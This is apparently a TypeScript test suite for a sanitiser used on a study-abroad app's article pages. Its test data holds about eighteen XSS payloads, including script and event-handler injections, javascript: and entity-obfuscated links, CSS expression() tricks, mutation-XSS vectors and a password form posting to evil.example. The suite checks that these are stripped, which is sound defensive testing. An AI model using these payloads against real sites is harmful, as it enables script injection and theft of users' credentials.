// What an article page must make of hostile bodies, declared once and run against each
// platform's sanitiser (the phones' in a plain JS environment, the browser's in a DOM).
import { articleHtml } from '../src/pages/home/articleHtml';

const TITLE = '马德里租房';
const PICTURE = '<img src="https://img.example/campus.png" width="320" height="180">';
const TABLE =
  '<table><thead><tr><th colspan="2">学费</th></tr></thead>' +
  '<tbody><tr><td rowspan="2">本科</td><td>8000 欧元</td></tr></tbody></table>';

/** An article with the editors' ordinary text, picture and table around `hostile`. */
const around = (hostile: string) => `<p>开学前的准备</p>${hostile}${PICTURE}${TABLE}<p>祝你顺利</p>`;

/** What the page shows after our own head, void elements written alike (`<br>` for `<br />`). */
function bodyOf(contents: string): string {
  const page = articleHtml({ title: TITLE, createTime: '2026-09-01', contents });
  return page.slice(page.indexOf('<body>')).replace(/\s*\/>/g, '>');
}

// name, hostile part, what must not be left of it
const HOSTILE: [string, string, RegExp][] = [
  ['a script', '<script>window.__pwned = 1</script>', /<script|__pwned/i],
  ['a script in a comment', '<!-- --><script>window.__pwned = 1</script><!-- -->', /<script|__pwned|<!--/i],
  ['a picture with onerror', '<img src=x onerror="window.__pwned = 1">', /onerror|__pwned/i],
  ['a javascript: link', '<a href="javascript:window.__pwned = 1">点我</a>', /javascript|__pwned/i],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', /vbscript|msgbox/i],
  ['a data: document link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>', /data:|alert/i],
  [
    'an entity-spelt javascript: link',
    '<a href="&#106;ava&#x09;script&colon;alert(1)">点我</a>',
    /script|alert/i,
  ],
  ['a frame', '<iframe src="https://evil.example"></iframe>', /<iframe|evil/i],
  [
    'style with url(javascript:) and expression()',
    '<div style="background:url(javascript:alert(1));width:expression(alert(1))">盒子</div>',
    /style=|url\(|expression|javascript|alert/i,
  ],
  [
    'style with -moz-binding',
    '<p style="-moz-binding:url(https://evil.example/x.xml#x)">绑定</p>',
    /binding|evil/i,
  ],
  [
    'an svg with onload',
    '<svg onload="window.__pwned = 1"><circle r="4"></circle></svg>',
    /<svg|<circle|onload|__pwned/i,
  ],
  ['a style element', '<style>body{width:expression(alert(1))}</style>', /<style|expression|alert/i],
  [
    'an object and an embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
    /<object|<embed|evil/i,
  ],
  [
    'a form',
    '<form action="https://evil.example/steal"><input name="pw"><button>登录</button></form>',
    /<form|<input|<button|evil|登录/i,
  ],
  [
    'event handlers on text',
    '<p onclick="alert(1)" onmouseover="alert(2)">点一下</p>',
    /onclick|onmouseover|alert/i,
  ],
  [
    'a redirect, a base and a stylesheet',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
      '<link rel="stylesheet" href="https://evil.example/x.css">',
    /<meta|<base|<link|evil/i,
  ],
  [
    'markup hidden in a noscript attribute',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>',
    /noscript|onerror|alert/i,
  ],
  [
    'markup hidden in math',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    /<math|<style|onerror|alert/i,
  ],
];

export function articleSafetyTests(): void {
  test.each(HOSTILE)(
    'an article with %s: the hostile part is gone, the text, picture and table stay',
    (_name, hostile, leftover) => {
      const body = bodyOf(around(hostile));
      expect(body).not.toMatch(leftover);
      expect(body).toContain('<p>开学前的准备</p>');
      expect(body).toContain('<p>祝你顺利</p>');
      expect(body).toContain(
        `<img alt="${TITLE}" src="https://img.example/campus.png" width="320" height="180">`,
      );
      expect(body).toContain(TABLE);
    },
  );

  test('an ordinary article keeps its headings, lists, emphasis, quotes, pictures and links', () => {
    const body = bodyOf(
      '<h2>住宿</h2><p>先看<strong>合同</strong>，再<em>付款</em>。<br>押金<u>两个月</u>。</p><hr>' +
        '<ul><li>护照</li></ul><ol start="3"><li>NIE</li></ol><blockquote>别急。</blockquote>' +
        '<p style="text-align: center; color: #c00">居中</p>' +
        '<p><a href="https://pravelo.cn/help" target="_self" rel="opener">帮助</a>' +
        '<a href="mailto:help@pravelo.cn">邮件</a><a href="tel:4008002026">电话</a><a href="/news/3">资讯</a></p>' +
        '<img src="https://img.example/room.png" alt="房间"><img src="data:image/png;base64,iVBORw0KGgo=">',
    );
    const rel = 'rel="noopener noreferrer"';
    expect(body).toContain(
      '<h2>住宿</h2><p>先看<strong>合同</strong>，再<em>付款</em>。<br>押金<u>两个月</u>。</p><hr>' +
        '<ul><li>护照</li></ul><ol start="3"><li>NIE</li></ol><blockquote>别急。</blockquote>' +
        '<p style="text-align:center;color:#c00">居中</p>',
    );
    // Every link opens with no handle on the page, whatever the editors wrote.
    expect(body.match(/<a [^>]*>/g)).toEqual([
      `<a href="https://pravelo.cn/help" ${rel}>`,
      `<a href="mailto:help@pravelo.cn" ${rel}>`,
      `<a href="tel:4008002026" ${rel}>`,
      `<a href="/news/3" ${rel}>`,
    ]);
    // The editors' own text for a picture stays; one without gets the title.
    expect(body).toContain('<img src="https://img.example/room.png" alt="房间">');
    expect(body).toContain(`<img alt="${TITLE}" src="data:image/png;base64,iVBORw0KGgo=">`);
  });
}
